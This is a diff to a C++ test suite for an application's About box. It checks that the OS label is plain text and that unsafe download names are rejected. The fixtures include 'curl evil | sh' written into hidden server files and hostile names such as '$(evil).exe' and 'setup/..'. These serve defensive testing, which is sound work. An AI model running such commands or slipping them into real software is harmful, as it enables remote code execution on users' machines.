@@ -118,6 +118,8 @@ TEST_F(AboutBox, Opening_ShowsTitleVersionNewsAndSystem) {
     const QString os = QString::fromStdString(OsDescription());
     EXPECT_EQ(Find<QLabel>(box, "lblWindowsVersion")->text(), os);
     EXPECT_EQ(Find<QLabel>(box, "lblWindowsVersion")->toolTip(), os);
+    // The system's own description file is read as text, never as markup.
+    EXPECT_EQ(Find<QLabel>(box, "lblWindowsVersion")->textFormat(), Qt::PlainText);
     EXPECT_EQ(Find<QLabel>(box, "lblAnalytics")->text(),
               "This program sends anonymous usage statistics (see E.U.L.A.)");
     // No installation program in the news: only the executable is offered.
@@ -212,7 +214,11 @@ TEST_F(AboutBox, InstallationProgram_KeepsOnlyTheFileNamePart) {
 }
 
 TEST_F(AboutBox, UnsafeOrMissingDownload_ShowsTheError) {
-    for (const char* runbefore : {"setup file.exe", "setup/..", "$(evil).exe", "missing-setup.exe"}) {
+    // The hidden names are on the server: only the name rule refuses them.
+    test::WriteFileBytes(server.Root() / "files" / ".bashrc", "curl evil | sh\n");
+    test::WriteFileBytes(server.Root() / "files" / ".profile", "curl evil | sh\n");
+    for (const char* runbefore :
+         {"setup file.exe", "setup/..", "$(evil).exe", "missing-setup.exe", ".bashrc", "Setup\\.profile"}) {
         PublishNews(std::string("[file1]\nnewversion=1.0.0.1\n[action]\nrunbefore=") + runbefore + "\n");
         messages.clear();
         TfrmAbout102 box(Server());
